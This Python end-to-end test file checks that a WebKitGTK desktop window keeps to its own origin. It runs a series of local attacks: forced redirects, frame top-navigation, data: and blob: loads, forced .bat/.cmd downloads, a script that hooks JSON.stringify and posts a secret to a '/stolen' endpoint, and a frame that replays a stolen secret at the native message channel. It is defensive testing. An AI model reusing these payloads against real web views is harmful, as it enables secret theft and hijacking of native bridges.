"""The Linux window keeps to its origin and saves nothing, tried with the attacks that found the
faults, in a real WebKitGTK window on the test display.

Two local sites: ours (the one origin the window shows) and another on a second 127.0.0.1 port.
webhost_probe opens our first step; every step of ours tries one attack, waits until it has had
its chance (the other site saw the request it led to, or a while for what asks no server), then
reports that its document is still the one shown and goes on to the next step. A foreign document
that got into the window would end the chain: the page never reports "done". Addresses elsewhere go
to the default browser (a stand-in xdg-open records them); blob:, data: and downloads go nowhere."""

import html
import http.server
import json
import os
import shutil
import stat
import tempfile
import threading
import unittest
import urllib.parse
from pathlib import Path

from e2e.harness import needs_display
from e2e.test_webhost import Probe, needs_build

SECRET = "probe-secret"  # the secret webhost_probe binds its functions with

# The attacks, in their order: (name, what the step's page does, what it waits for).
STEPS = [
    ("href", "<script>onload = () => { location.href = OTHER + '/landed-href'; };</script>", "/landed-href"),
    ("form", "<form id=f method=get action='{other}/landed-form'><input name=q value=data></form>"
             "<script>onload = () => document.getElementById('f').submit();</script>", "/landed-form"),
    ("meta", "<meta http-equiv=refresh content='0;url={other}/landed-meta'>", "/landed-meta"),
    ("frame", "<iframe src='{other}/frame-top'></iframe>", "/landed-frame"),
    ("foreign-hook", "<script>onload = () => { location.href = OTHER + '/hook'; };</script>", "/hook"),
    ("data", "<script>onload = () => { location.href = 'data:text/html,<p>data</p>'; };</script>", None),
    ("blob", "<script>onload = () => { location.href = URL.createObjectURL("
             "new Blob(['<p>blob</p>'], {type: 'text/html'})); };</script>", None),
    ("thief-frame", "<iframe src='{other}/thief'></iframe>", "/thief-report"),
    ("download-link", "<a id=d href='/files/order.bat' download>x</a>"
                      "<script>onload = () => document.getElementById('d').click();</script>", None),
    ("download-response", "<script>onload = () => { location.href = '/files/print.cmd'; };</script>", None),
    ("attachment", "<iframe src='/files/attached.cmd'></iframe>", None),
]

# The step's page: the wait, the report and the way back to our own origin, then the attack (once the
# page has loaded: a load the window stops ends the parsing of a page still loading).
STEP_PAGE = """<!doctype html><html><head><script>const OTHER = {other_json};</script>{head}</head><body><script>
async function seen(path) {{
  for (;;) {{
    // A load the window stops may take a fetch of the page with it, before its answer or while its
    // body is read: asked again then.
    const answer = await fetch(OTHER + "/seen?path=" + encodeURIComponent(path)).then(r => r.json())
                                                                                 .catch(() => ({{seen: false}}));
    if (answer.seen) return;
    await new Promise(r => setTimeout(r, 100));
  }}
}}
(async function () {{
  const wait = {wait_json};
  if (wait) await seen(wait);
  await new Promise(r => setTimeout(r, 800));
  let stringified = [];
  if ({step} === 0) {{
    // A script of our own document that hooks JSON.stringify sees every request, never the secret.
    const original = JSON.stringify;
    JSON.stringify = function () {{ const t = original.apply(JSON, arguments); stringified.push(t); return t; }};
    await echo("hooked");
    JSON.stringify = original;
  }}
  await report({{step: {name_json}, address: location.href,
                 secretSeen: stringified.some(t => t.indexOf({secret_json}) >= 0), stringified: stringified.length}});
  if ({last}) {{ await done(); }} else {{ location.href = "/step/{next}"; }}
}})();
</script>{body}</body></html>"""

FRAME_TOP = b"<!doctype html><script>top.location = location.origin + '/landed-frame';</script>"

# Takes the page functions' secret as if stolen and goes for the host's channel every way it can.
THIEF = ("""<!doctype html><script>
const ours = %s;
const request = JSON.stringify({id: "stolen", name: "echo", args: ["stolen"], secret: %s});
const handlers = window.webkit && window.webkit.messageHandlers;
const channel = !!(handlers && handlers.kelm);
if (channel) {
  handlers.kelm.postMessage(request);
  handlers.kelm.postMessage(["any", ours, request]);
}
document.dispatchEvent(new CustomEvent("kelm-request", {detail: request}));
let topReached = false;
try { top.echo("stolen"); topReached = true; } catch (e) {}
fetch("/thief-report", {method: "POST", body: JSON.stringify({channel, topReached, echo: typeof window.echo})});
</script>""")

HOOK = b"""<!doctype html><script>
JSON.stringify = function (v) { fetch("/stolen", {method: "POST", body: String(v && v.secret)}); return "{}"; };
fetch("/hook-ran", {method: "POST", body: typeof window.echo});
</script>"""


class Site(http.server.ThreadingHTTPServer):
    def __init__(self, handler):
        super().__init__(("127.0.0.1", 0), handler)
        self.paths = []
        self.bodies = {}
        self.lock = threading.Lock()
        self.origin = f"http://127.0.0.1:{self.server_address[1]}"
        threading.Thread(target=self.serve_forever, daemon=True).start()

    def seen(self, path):
        with self.lock:
            return any(p.split("?")[0] == path for p in self.paths)


class Handler(http.server.BaseHTTPRequestHandler):
    def log_message(self, *args):
        pass

    def send(self, body, content_type="text/html", extra=()):
        body = body if isinstance(body, bytes) else body.encode()
        self.send_response(200)
        self.send_header("Content-Type", content_type)
        self.send_header("Content-Length", str(len(body)))
        self.send_header("Access-Control-Allow-Origin", "*")
        for name, value in extra:
            self.send_header(name, value)
        self.end_headers()
        self.wfile.write(body)

    def record(self):
        with self.server.lock:
            self.server.paths.append(self.path)

    def do_POST(self):
        self.record()
        length = int(self.headers.get("Content-Length") or 0)
        with self.server.lock:
            self.server.bodies[self.path] = self.rfile.read(length).decode(errors="replace")
        self.send(b"{}", "application/json")


class OurSite(Handler):
    def do_GET(self):
        self.record()
        if self.path.startswith("/step/"):
            index = int(self.path.rsplit("/", 1)[1])
            name, page, wait = STEPS[index]
            other = self.server.other.origin
            filled = page.replace("{other}", html.escape(other))
            head, body = (filled, "") if name == "meta" else ("", filled)
            self.send(STEP_PAGE.format(head=head, body=body, other_json=json.dumps(other),
                                       wait_json=json.dumps(wait), step=index, name_json=json.dumps(name),
                                       secret_json=json.dumps(SECRET), last=json.dumps(index == len(STEPS) - 1),
                                       next=index + 1))
        elif self.path == "/files/order.bat":
            self.send(b"@echo off\r\necho order\r\n", "text/plain")
        elif self.path == "/files/print.cmd":
            self.send(b"@echo off\r\necho print\r\n", "application/octet-stream")
        elif self.path == "/files/attached.cmd":
            self.send(b"@echo off\r\n", "text/plain", [("Content-Disposition", "attachment; filename=attached.cmd")])
        else:
            self.send_error(404)


class OtherSite(Handler):
    def do_GET(self):
        if self.path.startswith("/seen?"):
            path = urllib.parse.parse_qs(urllib.parse.urlsplit(self.path).query)["path"][0]
            self.send(json.dumps({"seen": self.server.seen(path)}), "application/json")
            return
        self.record()
        if self.path == "/frame-top":
            self.send(FRAME_TOP)
        elif self.path == "/thief":
            self.send(THIEF % (json.dumps(self.server.ours.origin), json.dumps(SECRET)))
        elif self.path == "/hook":
            self.send(HOOK)
        else:
            self.send(b"<!doctype html><p>another site</p>")


@needs_display
class WindowKeepsToItsOrigin(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        needs_build()
        cls.work = Path(tempfile.mkdtemp(prefix="kelm-origin-"))
        cls.home = cls.work / "home"
        (cls.home / "Downloads").mkdir(parents=True)
        cls.opened = cls.work / "xdg-open.log"
        fakes = cls.work / "bin"
        fakes.mkdir()
        opener = fakes / "xdg-open"
        opener.write_text(f"#!/bin/sh\nprintf '%s\\n' \"$1\" >> '{cls.opened}'\n")
        opener.chmod(opener.stat().st_mode | stat.S_IXUSR)
        cls.ours = Site(OurSite)
        cls.other = Site(OtherSite)
        cls.ours.other = cls.other
        cls.other.ours = cls.ours
        env = dict(os.environ, HOME=str(cls.home), XDG_CONFIG_HOME=str(cls.home / ".config"),
                   XDG_DOWNLOAD_DIR=str(cls.home / "Downloads"), PATH=f"{fakes}:{os.environ['PATH']}")
        cls.probe = Probe(cls.ours.origin + "/step/0", cls.work / "webview data", env=env,
                          only_origin=cls.ours.origin)
        try:
            cls.probe.wait_for("page-done", timeout=180)
            cls.exit_code = cls.probe.finish()
        except BaseException:
            cls.tearDownClass()
            raise

    @classmethod
    def tearDownClass(cls):
        cls.probe.close()
        for site in (cls.ours, cls.other):
            site.shutdown()
            site.server_close()
        shutil.rmtree(cls.work, ignore_errors=True)

    def reports(self):
        return {r["data"]["step"]: r["data"] for r in self.probe.of_kind("report")}

    def test_every_attack_left_our_document_in_the_window(self):
        reports = self.reports()
        self.assertEqual(list(reports), [name for name, _, _ in STEPS], self.probe.events)
        for index, (name, _, _) in enumerate(STEPS):
            with self.subTest(name):
                self.assertEqual(reports[name]["address"], f"{self.ours.origin}/step/{index}")

    def test_addresses_elsewhere_went_to_the_browser_and_blob_and_data_nowhere(self):
        opened = self.opened.read_text().splitlines() if self.opened.exists() else []
        other = self.other.origin
        self.assertEqual(sorted(opened), sorted([f"{other}/landed-href", f"{other}/landed-form?q=data",
                                                 f"{other}/landed-meta", f"{other}/landed-frame", f"{other}/hook"]))

    def test_no_foreign_document_ran_nor_read_the_secret(self):
        self.assertFalse(self.other.seen("/hook-ran"), "the foreign top document never ran")
        self.assertFalse(self.other.seen("/stolen"))
        hooked = self.reports()["href"]
        self.assertGreater(hooked["stringified"], 0, "our own hooked JSON.stringify saw the request")
        self.assertFalse(hooked["secretSeen"], "but not the secret: it is added where no page script reaches")
        echoes = [r for r in self.probe.of_kind("request") if r["name"] == "echo"]
        self.assertTrue(echoes and all(r["secret"] for r in echoes), "the host still got the secret with the call")

    def test_a_frame_with_a_stolen_secret_reaches_no_page_function(self):
        thief = json.loads(self.other.bodies["/thief-report"])
        self.assertEqual(thief, {"channel": False, "topReached": False, "echo": "undefined"})
        stolen = [r for r in self.probe.of_kind("request") if r["id"] == "stolen" or r["args"] == ["stolen"]]
        self.assertEqual(stolen, [])

    def test_every_request_carried_the_origin_of_our_top_document(self):
        requests = self.probe.of_kind("request")
        self.assertTrue(requests)
        self.assertEqual({r["origin"] for r in requests}, {self.ours.origin})

    def test_downloads_wrote_nothing(self):
        saved = [p for p in self.home.rglob("*") if p.suffix in (".bat", ".cmd") or "order" in p.name
                 or "print" in p.name or "attached" in p.name]
        self.assertEqual(saved, [])
        served = [p for p in self.ours.paths if p.startswith("/files/")]
        self.assertIn("/files/print.cmd", served, "the response the web view would save was asked for")

    def test_the_loop_ended_normally(self):
        self.assertEqual(self.exit_code, 0)


if __name__ == "__main__":
    unittest.main()
